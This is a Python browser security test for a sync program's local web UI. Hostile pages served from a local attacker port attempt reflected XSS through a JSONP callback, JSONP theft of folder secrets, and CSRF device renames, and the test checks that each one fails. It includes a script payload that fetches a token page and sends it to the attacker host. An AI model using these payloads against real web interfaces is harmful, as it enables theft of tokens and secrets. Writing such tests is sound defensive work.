#!/usr/bin/python3
"""Pages of another site against a running vudi, in a real browser: Debian's
chromium, headless, through selenium. The program runs with its web UI and
the command API on 127.0.0.1:8888 without a password (in a network namespace
of its own), one folder and a known device name; the attacker's pages come
from another local port. Each page tries what a hostile page would: run its
own script in the web UI's origin through a "callback" that the refusal
echoes, read the folders' secrets into a script of its own, and rename the
device with an image, a form and a fetch, each with and without a Referer,
with the program's true process id as "pid_as_token". Nothing may be read or
changed; a program on this computer that holds the process id still is
served.

Usage: webui_hostile_page_test.py <vudi>
Exit 77 (skipped) when chromium, its driver, selenium or network namespaces
are missing.
"""
import base64
import html
import http.server
import json
import os
import shutil
import sys
import tempfile
import threading
import time
import urllib.parse
import urllib.request

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import webui_browser_test as fixture  # noqa: E402  (the namespace and the program)

SKIP = 77
VICTIM = "http://127.0.0.1:8888"
ATTACKER_PORT = 8899
ATTACKER = "http://127.0.0.1:%d" % ATTACKER_PORT


class Attacker:
    """Serves the hostile pages and records what comes back to it."""

    def __init__(self):
        self.pages = {}
        self.reports = []
        attacker = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                path = urllib.parse.urlparse(self.path)
                if path.path == "/report":
                    attacker.reports.append(urllib.parse.unquote(path.query))
                    body, kind = b"", "text/plain"
                else:
                    body = attacker.pages.get(path.path, "").encode()
                    kind = "text/html"
                self.send_response(200)
                self.send_header("Content-Type", kind)
                self.send_header("Content-Length", str(len(body)))
                self.send_header("Access-Control-Allow-Origin", "*")
                self.end_headers()
                self.wfile.write(body)

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", ATTACKER_PORT), Handler)
        self.thread = threading.Thread(target=self.server.serve_forever, daemon=True)
        self.thread.start()

    def stop(self):
        self.server.shutdown()
        self.server.server_close()


# What an injected script would do once it runs in the web UI's origin:
# read the token page and send it home.
STEAL = ("fetch('/gui/token.html').then(r=>r.text()).then(t=>"
         "fetch('%s/report?xss:'+encodeURIComponent(t)))" % ATTACKER)


def page(body, hide_referrer):
    meta = "<meta name=referrer content=no-referrer>" if hide_referrer else ""
    return ("<!doctype html><html><head>%s<title>loading</title></head><body>%s"
            "<script>window.addEventListener('load', () => setTimeout(() =>"
            " document.title = 'done', 1500));</script></body></html>" % (meta, body))


def api(query):
    """The command API as a program on this computer calls it (no proxy)."""
    opener = urllib.request.build_opener(urllib.request.ProxyHandler({}))
    with opener.open(VICTIM + "/api?" + query, timeout=30) as answer:
        return answer.read().decode()


def run(vudi):
    fixture.need_browser()
    from selenium import webdriver
    from selenium.webdriver.chrome.service import Service

    root = tempfile.mkdtemp(prefix="vudi-hostile-")
    program = None
    driver = None
    attacker = None
    try:
        secret = "A" + base64.b32encode(os.urandom(20)).decode()
        os.makedirs(root + "/store")
        os.makedirs(root + "/folder")
        with open(root + "/sync.conf", "w") as f:
            json.dump({"agree_to_EULA": "yes", "storage_path": root + "/store",
                       "device_name": "victim", "listening_port": 0, "use_upnp": False,
                       "net.enable_api": True, "webui": {"listen": "127.0.0.1:8888"},
                       "shared_folders": [{"secret": secret, "dir": root + "/folder",
                                           "use_relay_server": False, "use_tracker": False,
                                           "search_lan": False}]}, f)
        program = fixture.Program(vudi, root, ["--config", root + "/sync.conf"])
        fixture.wait_for(lambda: fixture.read(root + "/store/http.port") == b"8888", 60,
                         "the web UI to listen")
        pid = str(program.process.pid)
        # The attacker knows the process id: a sweep would find it.
        own = "pid_as_token=" + pid
        fixture.wait_for(lambda: secret in api("method=get_folders&" + own), 60,
                         "the folder to be listed")

        attacker = Attacker()
        payload = urllib.parse.quote("<script>%s</script>" % STEAL, safe="")
        steal_folders = ("<script>function cb(d){fetch('%s/report?jsonp:'+"
                         "encodeURIComponent(JSON.stringify(d)))}</script>" % ATTACKER)
        rename = VICTIM + "/api?method=set_prefs&device_name=%s&" + own
        for hide in (False, True):
            suffix = "-hidden" if hide else ""
            # The refusal's callback as a script of the page's own.
            attacker.pages["/xss-api" + suffix] = page(
                "<script>location = %s;</script>" % json.dumps(
                    VICTIM + "/api?method=get_version&callback=" + payload), hide)
            attacker.pages["/xss-gui" + suffix] = page(
                "<script>location = %s;</script>" % json.dumps(
                    VICTIM + "/gui/?action=version&callback=" + payload), hide)
            # The folders and their secrets into the page's own function.
            attacker.pages["/jsonp" + suffix] = page(
                steal_folders + "<script src=\"%s\"></script>" % html.escape(
                    VICTIM + "/api?method=get_folders&callback=cb&" + own) +
                "<script src=\"%s\"></script>" % html.escape(
                    VICTIM + "/api?method=get_secrets&callback=cb&" + own), hide)
            # The device renamed by an image, a form and a fetch.
            attacker.pages["/img" + suffix] = page(
                "<img src=\"%s\">" % html.escape(rename % ("img" + suffix)), hide)
            attacker.pages["/form" + suffix] = page(
                "<form id=f method=POST action=\"%s\"></form>"
                "<script>document.getElementById('f').submit()</script>" % html.escape(
                    rename % ("form" + suffix)), hide)
            attacker.pages["/fetch" + suffix] = page(
                "<script>fetch(%s, {mode: 'no-cors', credentials: 'include'});"
                "fetch(%s, {mode: 'no-cors', method: 'POST'});</script>" % (
                    json.dumps(rename % ("fetch" + suffix)),
                    json.dumps(rename % ("fetchpost" + suffix))), hide)

        options = webdriver.ChromeOptions()
        options.binary_location = "/usr/bin/chromium"
        for argument in ("--headless", "--no-sandbox", "--disable-gpu", "--disable-dev-shm-usage",
                         "--user-data-dir=" + root + "/chromium"):
            options.add_argument(argument)
        driver = webdriver.Chrome(service=Service("/usr/bin/chromedriver"), options=options)
        driver.set_page_load_timeout(60)
        # The user has the web UI open in the same browser.
        driver.get(VICTIM + "/gui/")

        problems = []
        for name in sorted(attacker.pages):
            driver.get(ATTACKER + name)
            if name.startswith("/xss") or name.startswith("/form"):
                # The browser has left the attacker's page: give a script
                # that would run there the time to report.
                time.sleep(3)
            else:
                fixture.wait_for(lambda: driver.title == "done", 30, name + " to finish")
            if name.startswith("/xss"):
                # The plain refusal, with nothing of the page's text in it.
                shown = driver.page_source
                if "invalid request" not in shown or "fetch(" in shown:
                    problems.append((name, shown[:300]))

        # A script of the attacker's that ran, or a secret it read, calls home.
        # The refusal itself may be wrapped for the page's script: it
        # tells nothing.
        problems += [r for r in attacker.reports if r != 'jsonp:"invalid request"']
        prefs = json.loads(api("method=get_prefs&" + own))
        if prefs.get("device_name") != "victim":
            problems.append("renamed to " + str(prefs.get("device_name")))
        assert not problems, "\n".join(str(p) for p in problems)
        # A program on this computer that holds the process id is still
        # served.
        renamed = json.loads(api("method=set_prefs&device_name=renamed&" + own))
        assert renamed.get("device_name") == "renamed", renamed
        print("PASS")
        return 0
    finally:
        if driver is not None:
            driver.quit()
        if attacker is not None:
            attacker.stop()
        if program is not None:
            program.stop()
        shutil.rmtree(root, ignore_errors=True)


def main():
    return fixture.namespace_main(__doc__, run)


if __name__ == "__main__":
    sys.exit(main())
